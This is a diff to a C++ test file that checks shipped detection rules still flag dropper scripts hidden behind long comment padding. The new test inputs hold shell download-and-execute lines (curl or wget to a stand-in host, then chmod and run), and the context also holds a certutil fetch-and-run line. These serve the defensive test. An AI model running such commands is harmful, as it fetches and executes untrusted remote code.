@@ -743,6 +743,7 @@ TEST_F(ShippedRulesTest, DropperFormsAreCaughtAndTheirLookAlikesAreNot) {
 // elsewhere in the file (an HTA's own <code>, a fence in a comment) changes nothing, and no
 // padding, however long, hides a dropper.
 TEST_F(ShippedRulesTest, AMarkerOrPaddingElsewhereDoesNotHideADropper) {
+  const std::string drop = "KorvanelStarter_Script_Dropper";
   const std::string cradle = "KorvanelStarter_PowerShell_Download_Cradle";
   const std::string fetch = "KorvanelStarter_Windows_Fetch_And_Run";
   const std::string caret = "KorvanelStarter_Caret_Escaped_PowerShell";
@@ -771,6 +772,19 @@ TEST_F(ShippedRulesTest, AMarkerOrPaddingElsewhereDoesNotHideADropper) {
       {"batch dropper padded past 200 KB with comment lines",
        "certutil -urlcache -f http://x.example/a.exe a.exe\r\n" + comments + "cmd /c a.exe\r\n",
        {fetch}},
+      {"shell dropper padded past 200 KB with comment lines",
+       "#!/bin/sh\ncurl -fsSL -o /tmp/p http://x.example/p\n" + comments +
+           "chmod +x /tmp/p\n/tmp/p\n",
+       {drop}},
+      {"shell dropper after 200 KB of comment lines",
+       comments + "wget -q -O /tmp/p http://x.example/p && chmod 755 /tmp/p && nohup /tmp/p &\n",
+       {drop}},
+      // A long text names a fetcher, a script host, cmd and "& name.com" far apart.
+      {"long text naming a fetcher and starters",
+       "Fetch it with curl -s https://x.example/v first.\n" + comments +
+           "Windows opens links with rundll32 url.dll,FileProtocolHandler; see cmd /c help.\n"
+           "Bed & Breakfast.com lists rooms.\n",
+       {}},
       // Look-alikes: the line shown in the block a document opens for it.
       {"cradle in an HTML page's <pre>",
        "<html><body><p>Paste this:</p><pre>" + line + "</pre></body></html>\n", {}},
